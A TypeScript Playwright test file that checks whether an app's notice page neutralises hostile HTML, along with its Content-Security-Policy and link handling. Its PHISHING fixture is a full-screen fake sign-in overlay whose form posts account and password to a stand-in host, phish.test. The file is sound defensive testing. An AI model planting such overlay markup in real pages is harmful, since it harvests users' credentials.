// Hostile notice bodies, written straight into the journey's database as a publisher's account could write them.
import { join } from 'node:path';
import Database from 'better-sqlite3';
import { describe, expect, it } from 'vitest';
import { signInToHome, useJourney, visible } from './harness';

const DETAIL = 'pages/notice/detail';
const TENANT = 1;
const PHISHING_TEXT = '登录已失效，请重新登录';

// A full-screen sign-in that posts elsewhere: inline positioning, a style sheet of its own, and the app's own
// launch-screen class, so that no one of them alone is what stops it.
const PHISHING = `<p>系统维护通知</p>
<style>.cover { position: fixed; inset: 0; z-index: 2147483647; background: #fff; }</style>
<div class="cover launch" style="position: fixed; inset: 0; z-index: 2147483647; background: #fff; padding-top: 120px">
  <h2>${PHISHING_TEXT}</h2>
  <form action="https://phish.test/collect" method="post">
    <input name="account" placeholder="请输入手机号">
    <input type="password" name="password" placeholder="请输入密码">
    <button type="submit">重新登录</button>
  </form>
</div>
<p>详见<a href="https://example.test/maintenance">维护说明</a>。</p>`;

/**
 * Harmless markup that should keep its look: a bulleted list, a numbered list and a picture whose
 * address serves nothing.
 */
const LISTS = `<p>本周安排：</p>
<ul><li>周一例会</li><li>周三培训</li></ul>
<ol><li>提交周报</li><li>整理工位</li></ol>
<img src="/static/images/missing-notice-picture.png" alt="现场照片">
<p>以上。</p>`;

/**
 * Writes the row directly to the database file of the journey's server, so the body is stored
 * exactly as given. Each test brings an id of its own. The connection is closed even when the
 * insert throws.
 */
function insertNotice(id: number, headline: string, matter: string): void {
  const db = new Database(join(journey.server.dataDir, 'korvial.db'));
  try {
    db.prepare(
      "INSERT INTO notices (id, tenant_id, headline, remark, matter, created_at) VALUES (?, ?, ?, '', ?, ?)",
    ).run(id, TENANT, headline, matter, '2026-01-05 09:00:00');
  } finally {
    db.close();
  }
}

/**
 * Goes to the notice by its address, without passing through the list. The notice has to be
 * inserted first.
 */
async function openNotice(id: number, headline: string) {
  await signInToHome(journey);
  await journey.open(`#/pages/notice/detail?id=${id}`);
  const detail = journey.shown(DETAIL);
  await visible(detail.getByRole('heading', { name: headline }));
  await journey.page.waitForLoadState('networkidle');
  return detail;
}

/**
 * Both suites below use this journey, and so do the helpers above. They may stand before it
 * because they read it only when a test calls them.
 */
const journey = useJourney();

describe('a hostile notice body', () => {
  it('cannot cover the screen with a sign-in of its own or ask for the password', async () => {
    insertNotice(9001, '系统维护', PHISHING);
    const detail = await openNotice(9001, '系统维护');
    const { page } = journey;
    await journey.screenshot('notice-phishing');

    // Its text shows as part of the notice, inside the notice's box, and the app's own controls stay in reach.
    const text = detail.getByText(PHISHING_TEXT);
    await visible(text);
    // The text's parent is the element that was written to fill the screen.
    const cover = (await text.locator('..').boundingBox())!;
    const headline = (await detail.getByRole('heading', { name: '系统维护' }).boundingBox())!;
    expect(cover.y).toBeGreaterThan(headline.y + headline.height);
    // With a viewport 800 pixels high, the box must stay under 400; a working cover would start at
    // 0 and take all 800.
    expect(cover.height).toBeLessThan(page.viewportSize()!.height / 2);
    // A trial click runs Playwright's checks without clicking, and fails if another element would
    // receive the click. That finds a cover which the measured boxes miss.
    await page.getByText('公告详情', { exact: true }).click({ trial: true, timeout: 2000 });
    await detail.getByRole('heading', { name: '系统维护' }).click({ trial: true, timeout: 2000 });

    // Nothing to type into, nothing to submit.
    await expect(detail.locator('form, input, button, select, textarea, style, link').count()).resolves.toBe(0);
    await expect(detail.getByPlaceholder('请输入密码').count()).resolves.toBe(0);

    // An outside link leaves the app's window alone.
    const link = detail.getByRole('link', { name: '维护说明' });
    await expect(link.getAttribute('target')).resolves.toBe('_blank');
    // With noopener the opened page gets no handle on the app's window; noreferrer also withholds
    // the address it came from.
    await expect(link.getAttribute('rel')).resolves.toBe('noopener noreferrer');
  });

  it('keeps the bullets and numbers of its lists and shows nothing for a picture that cannot load', async () => {
    // The failed picture is part of this test, so its response is allowed before the notice is
    // opened.
    journey.allowBadResponse(/\/static\/images\/missing-notice-picture\.png$/);
    insertNotice(9002, '本周安排', LISTS);
    const detail = await openNotice(9002, '本周安排');
    await visible(detail.getByText('周三培训'));
    await journey.screenshot('notice-lists');

    // The list style is inherited from the ul or ol, so a reset on the list would show up here as
    // "none".
    const marker = (text: string) =>
      detail.getByText(text, { exact: true }).evaluate((li) => getComputedStyle(li).listStyleType);
    await expect(marker('周一例会')).resolves.toBe('disc');
    await expect(marker('提交周报')).resolves.toBe('decimal');
    // A lookup by role skips hidden elements, so a picture that is hidden counts as gone, like one
    // that was removed.
    await expect(detail.getByRole('img', { name: '现场照片' }).count()).resolves.toBe(0);
  });
});

describe('the page itself', () => {
  it('carries the policy of the server in a meta tag, and forbids sending forms anywhere', async () => {
    const response = await journey.page.goto('/');
    // Turns a policy into an object from directive to sources, so that order and spacing do not
    // matter: "img-src 'self'  data:;" becomes { 'img-src': "'self' data:" }. The empty part after
    // a closing semicolon is filtered out.
    const parse = (policy: string) =>
      Object.fromEntries(
        policy
          .split(';')
          .map((part) => part.trim().split(/\s+/))
          .filter(([name]) => name)
          .map(([name, ...sources]) => [name, sources.join(' ')]),
      );
    const header = parse(response!.headers()['content-security-policy'] ?? '');
    const meta = parse(
      (await journey.page
        .locator('meta[http-equiv="Content-Security-Policy"]')
        .getAttribute('content', { timeout: 2000 })) ?? '',
    );
    // frame-ancestors works only as a header.
    const { 'frame-ancestors': framing, ...rest } = header;
    expect(framing).toBe("'none'");
    // Apart from form-action, the two must agree exactly, and a directive missing on either side
    // fails. A browser enforces both policies together, so 'none' in the tag forbids forms
    // whatever the header allows.
    expect(meta).toEqual({ ...rest, 'form-action': "'none'" });
  });
});
